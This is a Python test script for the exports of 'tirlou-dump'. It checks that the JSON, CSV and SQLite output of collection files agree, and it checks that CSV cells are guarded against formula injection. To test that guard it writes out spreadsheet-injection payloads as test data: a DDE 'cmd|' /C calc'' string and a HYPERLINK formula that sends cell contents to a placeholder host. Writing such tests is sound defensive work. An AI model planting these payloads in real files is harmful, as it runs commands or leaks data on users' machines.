#!/usr/bin/env python3
"""The exports of tirlou-dump read by independent tools: every JSON export
validates against docs/export.schema.json, every CSV export reads in
Python's csv module as one row per entry read, each of the header's width,
agreeing with the JSON, with no cell that a spreadsheet would run, and every
database export reads in Python's sqlite3 module as one row per title and
entry read, all agreeing with the JSON. A collection written here, whose
texts begin with what starts a formula, shows the CSV's guard and the JSON
and the database untouched.

usage: exportation.py DUMP SCHEMA SAMPLE CORPUS_DIR
"""
import csv
import io
import json
import pathlib
import re
import sqlite3
import struct
import subprocess
import sys
import tempfile

import jsonschema

# The CSV's text columns that hold a text of the file, and where the JSON of
# an entry keeps the same text.
TEXTES = {
    "NomFichier": lambda j: j["NomFichier"],
    "DateFiche": lambda j: j["DateFiche"]["valeur"] if j["DateFiche"]["type"] == 8 else None,
    "Titre": lambda j: j["IndexTitre"]["texte"],
    "Intitule": lambda j: j["Intitule"],
    "Paroles": lambda j: j["Paroles"],
    "Complement": lambda j: j["Complement"],
    "NomOriginal": lambda j: j["Credits"]["NomOriginal"],
    "Origine": lambda j: j["Credits"]["Origine"],
    "Interpretes": lambda j: j["Auteurs"]["Interpretes"],
    "Parolier": lambda j: j["Auteurs"]["Parolier"],
    "Compositeur": lambda j: j["Auteurs"]["Compositeur"],
    "Editeur": lambda j: j["Auteurs"]["Editeur"],
}
# What starts a formula in a spreadsheet, and the guard's apostrophe before it.
FORMULE = "=+-@\t\r"
GARDE = re.compile(r"'+[=+\-@\t\r]")


def sans_garde(cellule):
    """The text of a cell, the guard's apostrophe taken off."""
    return cellule[1:] if GARDE.match(cellule) else cellule


def nombre(cellule):
    try:
        float(cellule)
        return True
    except ValueError:
        return False


def texte(octets):
    return struct.pack("<H", len(octets)) + octets


def entree(textes, titre):
    """An entry of the file format, its texts from `textes` (Windows-1252),
    the sheet's date a text, the show title number `titre`."""
    t = lambda champ: texte(textes.get(champ, b""))
    o = t("NomFichier") + struct.pack("<H", 8) + t("DateFiche") + texte(b"")
    o += bytes([0, 0, 0])  # Lettre, Genre, Etat
    o += t("Intitule") + t("Paroles") + t("Complement")
    o += bytes([1, 0]) + t("NomOriginal")  # AvecCredits, TypeEmission
    o += bytes([0, 0]) + struct.pack("<h", -2000) + bytes([1])  # Jour, Mois, Annee, NumChaine
    o += struct.pack("<HIiB", 1, 1, 0, 255)  # AutresChaines: the single 255, none
    o += t("Origine") + struct.pack("<h", -5) + bytes([0])  # NbEpisodes, Duree
    o += bytes([1]) + t("Interpretes") + t("Parolier") + t("Compositeur") + t("Editeur")
    o += bytes([0, titre, 0, 0]) + texte(b"")  # Divers2, IndexTitre, DansCollection, Volume
    o += bytes([0]) + texte(b"") + bytes([0]) + texte(b"")  # Divers4 to Divers7
    o += (struct.pack("<h", 0) + texte(b"") * 3) * 2  # Annexes
    return o


def collection(textes):
    """A collection file of one entry, and one show title, per text."""
    o = struct.pack("<hHdhh", 3, 7, 37000.0, len(textes) - 1, len(textes) - 1)
    for t in textes:
        o += texte(t) + texte(b"")
    for i, t in enumerate(textes):
        champs = dict.fromkeys(TEXTES, t)
        champs["NomFichier"] = b"cle%d" % i
        o += entree(champs, i + 1)
    return o


# The schema's version, PRAGMA user_version (VersionSchemaSqlite).
VERSION_BASE = 1


def gens(credit):
    """The people of a credit as the database splits them: a line each."""
    return [n.strip(" \t") for n in re.split(r"\r\n|\r|\n", credit) if n.strip(" \t")]


def base(dump, fichier, dossier, j):
    """The database export of `fichier`, read back and compared with its JSON `j`."""
    echecs = []
    chemin = pathlib.Path(dossier) / (fichier.stem + ".db")
    p = subprocess.run([dump, str(fichier), "--export", "sqlite", str(chemin)],
                       capture_output=True, check=False)
    if p.returncode != 0 or p.stdout:
        return [f"{fichier.name}: sqlite export: exit {p.returncode}, {p.stderr.decode()}"]
    nom = fichier.name
    with sqlite3.connect(chemin) as db:
        if db.execute("PRAGMA user_version").fetchone()[0] != VERSION_BASE:
            echecs.append(f"{nom}: user_version is not {VERSION_BASE}")
        lecture = j["lecture"]
        entete = db.execute("SELECT version, dernierGenerique, dernierTitre, complete, arret, "
                            "octet, titresLus, generiquesLus FROM collection").fetchall()
        attendu = (j["entete"]["version"], j["entete"]["dernierGenerique"],
                   j["entete"]["dernierTitre"], int(lecture["complete"]), lecture["arret"],
                   lecture["octet"], lecture["titresLus"], lecture["generiquesLus"])
        if entete != [attendu]:
            echecs.append(f"{nom}: collection {entete} for {attendu}")
        titres = db.execute("SELECT id, Nom, Divers FROM titres ORDER BY id").fetchall()
        if titres != [(i, t["Nom"], t["Divers"]) for i, t in enumerate(j["titres"])]:
            echecs.append(f"{nom}: the titles differ from the JSON")
        db.row_factory = sqlite3.Row
        rangs = db.execute("SELECT * FROM generiques ORDER BY id").fetchall()
        if len(rangs) != len(j["generiques"]):
            echecs.append(f"{nom}: {len(rangs)} entries for {len(j['generiques'])}")
        for g, r in zip(j["generiques"], rangs):
            cr, a, v = g["Credits"], g["Auteurs"], g["Volume"]
            attendu = {
                "id": g["index"], "NomFichier": g["NomFichier"], "Divers1": g["Divers1"],
                "DateFiche": g["DateFiche"]["valeur"], "DateFicheType": g["DateFiche"]["type"],
                "Lettre": g["Lettre"]["numero"], "LettreTexte": g["Lettre"]["texte"],
                "Genre": g["Genre"]["numero"], "GenreTexte": g["Genre"]["texte"],
                "Etat": g["Etat"]["numero"], "EtatTexte": g["Etat"]["texte"],
                "Intitule": g["Intitule"], "Paroles": g["Paroles"],
                "ParolesCrlf": int(g["ParolesCrlf"]), "Complement": g["Complement"],
                "AvecCredits": g["AvecCredits"], "TypeEmission": cr["TypeEmission"]["numero"],
                "TypeEmissionTexte": cr["TypeEmission"]["texte"],
                "NomOriginal": cr["NomOriginal"], "Jour": cr["Jour"], "Mois": cr["Mois"],
                "Annee": cr["Annee"], "AnneeDiffusion": cr["AnneeDiffusion"],
                "NumChaine": cr["NumChaine"]["numero"], "Chaine": cr["NumChaine"]["texte"],
                "AutresChaines": " ".join(map(str, cr["AutresChaines"]["valeurs"])),
                "Origine": cr["Origine"], "NbEpisodes": cr["NbEpisodes"], "Duree": cr["Duree"],
                "AvecGenerique": g["AvecGenerique"], "Interpretes": a["Interpretes"],
                "Parolier": a["Parolier"], "Compositeur": a["Compositeur"],
                "Editeur": a["Editeur"], "Divers2": g["Divers2"],
                "IndexTitre": g["IndexTitre"]["index"], "DansCollection": g["DansCollection"],
                "Volume": v["volume"], "Divers3": v["Divers3"], "Divers4": g["Divers4"],
                "Divers5": g["Divers5"], "Divers6": g["Divers6"], "Divers7": g["Divers7"],
            }
            for n, x in enumerate(g["Annexes"]):
                attendu[f"Annexe{n}Valeur"] = x["Valeur"]
                for t in ("Texte1", "Texte2", "Texte3"):
                    attendu[f"Annexe{n}{t}"] = x[t]
            attendu["DateFicheJours"] = g["DateFiche"].get("jours")
            for col, val in attendu.items():
                # The same value of the same type: 1 is not "1". A real is a
                # real, though the JSON writes 37100.0 as 37100.
                if isinstance(r[col], float) and type(val) is int:
                    val = float(val)
                if r[col] != val or type(r[col]) is not type(val):
                    echecs.append(f"{nom}: entry {g['index']}: {col} is {r[col]!r}, "
                                  f"the JSON says {val!r}")
            if set(r.keys()) != set(attendu):
                echecs.append(f"{nom}: columns {set(r.keys()) ^ set(attendu)} beyond the JSON's")
        # Each credit's people, and each channel named, linked with its role.
        db.row_factory = None
        liens = db.execute("SELECT gp.generique, gp.role, gp.rang, p.Nom FROM "
                           "generiques_personnes gp JOIN personnes p ON p.id = gp.personne "
                           "ORDER BY 1, 2, 3").fetchall()
        roles = {"interprete": "Interpretes", "parolier": "Parolier",
                 "compositeur": "Compositeur", "editeur": "Editeur"}
        attendu = sorted((g["index"], role, rang, nom)
                         for g in j["generiques"] for role, champ in roles.items()
                         for rang, nom in enumerate(gens(g["Auteurs"][champ])))
        if liens != attendu:
            echecs.append(f"{nom}: the people's links differ from the JSON's credits")
        chaines = db.execute("SELECT gc.generique, gc.role, c.Nom FROM generiques_chaines gc "
                             "JOIN chaines c ON c.id = gc.chaine ORDER BY gc.generique, gc.rang"
                             ).fetchall()
        attendu = []
        for g in j["generiques"]:
            principale = g["Credits"]["NumChaine"]
            if principale["numero"] != 0 and principale["texte"] is not None:
                attendu.append((g["index"], "principale", principale["texte"]))
            attendu += [(g["index"], "autre", n) for n in g["Credits"]["AutresChaines"]["noms"]]
        if chaines != attendu:
            echecs.append(f"{nom}: the channels' links differ from the JSON's")
        if db.execute("PRAGMA integrity_check").fetchone()[0] != "ok":
            echecs.append(f"{nom}: integrity_check fails")
        try:
            db.execute("INSERT INTO recherche (recherche, rank) VALUES ('integrity-check', 1)")
        except sqlite3.DatabaseError as e:
            echecs.append(f"{nom}: the full-text index disagrees with the entries: {e}")
    return echecs


def exporter(dump, fichier, forme):
    p = subprocess.run([dump, str(fichier), "--export", forme], capture_output=True, check=False)
    if p.returncode != 0:
        raise AssertionError(f"{fichier}: exit {p.returncode}: {p.stderr.decode()}")
    return p.stdout, p.stderr.decode("utf-8")


def main():
    dump, schema_chemin, exemple, corpus = sys.argv[1:5]
    schema = json.loads(pathlib.Path(schema_chemin).read_text(encoding="utf-8"))
    jsonschema.Draft202012Validator.check_schema(schema)
    valideur = jsonschema.Draft202012Validator(schema)

    fichiers = [pathlib.Path(exemple)] + sorted(pathlib.Path(corpus).glob("*.wzk"))
    echecs = []
    bases = tempfile.mkdtemp(prefix="tirlou-export-")
    for f in fichiers:
        sortie, erreurs = exporter(dump, f, "json")
        doc = json.loads(sortie.decode("utf-8"))
        for e in valideur.iter_errors(doc):
            echecs.append(f"{f.name}: {'/'.join(map(str, e.absolute_path))}: {e.message}")
        lecture = doc["lecture"]
        # A damaged file says on stderr where reading stopped, as the dump does.
        if lecture["complete"] == bool(erreurs):
            echecs.append(f"{f.name}: complete={lecture['complete']} but stderr {erreurs!r}")
        if not lecture["complete"] and str(lecture["octet"]) not in erreurs:
            echecs.append(f"{f.name}: stderr does not name byte {lecture['octet']}: {erreurs!r}")
        if len(doc["generiques"]) != lecture["generiquesLus"]:
            echecs.append(f"{f.name}: {len(doc['generiques'])} entries, {lecture['generiquesLus']} read")

        brut, _ = exporter(dump, f, "csv")
        lignes = list(csv.reader(io.StringIO(brut.decode("utf-8"), newline="")))
        entete, rangs = lignes[0], lignes[1:]
        if len(rangs) != len(doc["generiques"]):
            echecs.append(f"{f.name}: {len(rangs)} CSV rows for {len(doc['generiques'])} entries")
        for i, rang in enumerate(rangs):
            if len(rang) != len(entete):
                echecs.append(f"{f.name}: row {i} has {len(rang)} fields, the header {len(entete)}")
                continue
            g = dict(zip(entete, rang))
            j = doc["generiques"][i]
            for colonne, cellule in g.items():
                if cellule[:1] in FORMULE and cellule[:1] and not nombre(cellule):
                    echecs.append(f"{f.name}: row {i}: {colonne} would run: {cellule[:20]!r}")
            for colonne, dans_json in TEXTES.items():
                attendu = dans_json(j)
                if attendu is not None and sans_garde(g[colonne]) != attendu:
                    echecs.append(f"{f.name}: row {i}: {colonne} differs from the JSON")
            # Numbers counted as in the JSON: a title's index from 0, a volume
            # from 1, nothing where there is none.
            for champ, valeur in (("IndexTitre", j["IndexTitre"]["index"]),
                                  ("Volume", j["Volume"]["volume"]),
                                  ("AnneeDiffusion", j["Credits"]["AnneeDiffusion"])):
                if g[champ] != ("" if valeur is None else str(valeur)):
                    echecs.append(f"{f.name}: row {i}: {champ} {g[champ]!r}, JSON {valeur!r}")
        echecs += base(dump, f, bases, doc)
        if f == fichiers[0] and len(rangs) != 350:
            echecs.append(f"{f.name}: {len(rangs)} rows, the sample has 350 entries")

    # Texts that a spreadsheet would run, in every text column: quoted, with
    # an apostrophe before them in the CSV, as they are in the JSON; numbers
    # bare, their minus sign first.
    gardes = [c.encode() + b"cmd|' /C calc'!A0" for c in FORMULE]
    gardes += [b"=HYPERLINK(\"http://exemple.invalid/?\"&A1,\"Clic\")", b"'=1", b"''@a"]
    libres = [b"'Allo", b"a\rb", b" =1", b"Jean-Pierre"]
    with tempfile.TemporaryDirectory() as dossier:
        chemin = pathlib.Path(dossier) / "formules.wzk"
        chemin.write_bytes(collection(gardes + libres))
        doc = json.loads(exporter(dump, chemin, "json")[0].decode("utf-8"))
        brut = exporter(dump, chemin, "csv")[0].decode("utf-8")
        echecs += base(dump, chemin, bases, doc)
    lignes = list(csv.reader(io.StringIO(brut, newline="")))
    if len(lignes) != len(gardes + libres) + 1:
        echecs.append(f"formulas: {len(lignes)} CSV rows for {len(gardes + libres)} entries")
    for i, (rang, j, t) in enumerate(zip(lignes[1:], doc["generiques"], gardes + libres)):
        g = dict(zip(lignes[0], rang))
        texte_ = t.decode("cp1252")
        paroles = texte_.replace("\r\n", "\n") if j["ParolesCrlf"] else texte_
        for colonne, dans_json in TEXTES.items():
            if colonne == "NomFichier":
                continue
            attendu = paroles if colonne == "Paroles" else texte_
            if dans_json(j) != attendu:
                echecs.append(f"formulas: {t!r}: {colonne} in the JSON is {dans_json(j)!r}")
            garde = "'" + attendu if t in gardes else attendu
            if g.get(colonne) != garde:
                echecs.append(f"formulas: {t!r}: {colonne} in the CSV is {g.get(colonne)!r}")
        for colonne, valeur in (("Annee", "-2000"), ("AnneeDiffusion", "-41"), ("NbEpisodes", "-5")):
            if g.get(colonne) != valeur:
                echecs.append(f"formulas: {t!r}: {colonne} in the CSV is {g.get(colonne)!r}")
    if not re.search(r'(^|,)"\'=HYPERLINK\(""http', brut, re.M):
        echecs.append("formulas: the link is not written quoted after an apostrophe")

    # A format the tool does not know is a bad argument.
    for arguments in (["--export", "xml"], ["--export"], ["--export", "json", "csv"]):
        p = subprocess.run([dump, exemple] + arguments, capture_output=True, check=False)
        if p.returncode != 2 or p.stdout:
            echecs.append(f"{' '.join(arguments)}: exit {p.returncode}, {len(p.stdout)} bytes out")

    # An export that cannot be written (a full disk) is no success.
    if pathlib.Path("/dev/full").exists():
        with open("/dev/full", "wb") as plein:
            p = subprocess.run([dump, exemple, "--export", "json"], stdout=plein,
                               stderr=subprocess.PIPE, check=False)
        if p.returncode != 1 or "impossible d'écrire".encode() not in p.stderr:
            echecs.append(f"export to a full disk: exit {p.returncode}, {p.stderr!r}")

    for f in pathlib.Path(bases).iterdir():
        f.unlink()
    pathlib.Path(bases).rmdir()

    for e in echecs:
        print(e)
    print(f"{len(fichiers)} collections, {len(echecs)} faults")
    return 1 if echecs else 0


if __name__ == "__main__":
    sys.exit(main())
